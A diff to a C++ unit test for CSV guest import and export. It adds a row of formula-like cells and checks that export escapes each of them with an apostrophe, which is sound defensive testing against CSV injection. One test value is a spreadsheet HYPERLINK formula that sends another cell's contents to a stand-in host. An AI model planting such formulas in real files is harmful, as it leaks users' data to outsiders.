@@ -347,6 +347,9 @@ TEST_F(ImportExportTest, OwnExportReadsBackAsTheSameGuests)
         {"Ng", "Kim", "", "", "", "", "MALE", "DE", "", "", "", "", "1", "1", "0", "", "", "2"},
         {"Zo\xC3\xAB, Jr.", "Eve", "1999-02-28", "2024-06-03T23:59:00", "1899-12-30T23:59:00.000Z", "Narnia",
          "FEMALE", "EN", "MENU_VEGETARIAN", "DRINK_WINE", "1000000", "0", "1", "0", "0", "a,b;c\td", "x", "6"},
+        // Formula-like cells go out guarded and come back as they were.
+        {"=HYPERLINK(\"http://x.test/?\"&B2,\"open\")", "@SUM(A1)", "", "", "", "", "NOTDEF", "EN", "", "",
+         "-12.50", "", "1", "0", "0", "+49 30 1234-56", "'=1+1", ""},
     };
     // A new event has the shipped roles, 2, 3, 5 and 6 among them.
     Run("NEWEVENT");
@@ -371,6 +374,9 @@ TEST_F(ImportExportTest, OwnExportReadsBackAsTheSameGuests)
     ASSERT_TRUE(Dialogs->Errors.empty()) << Dialogs->Errors[0];
     const std::string csv = ReadAll(Path("guests.csv"));
     EXPECT_NE(csv.find("1905-01-02"), std::string::npos) << csv;
+    EXPECT_NE(csv.find("\"'=HYPERLINK("), std::string::npos) << csv;
+    EXPECT_NE(csv.find(",'@SUM(A1),"), std::string::npos) << csv;
+    EXPECT_NE(csv.find(",+49 30 1234-56,''=1+1,"), std::string::npos) << csv;
     const IQVRole* vip = Form->GetRoleConfig()->FindRoleByID(3);
     ASSERT_NE(vip, nullptr);
     EXPECT_NE(csv.find("," + vip->GetDisplayName()), std::string::npos) << "the role by its name\n" << csv;
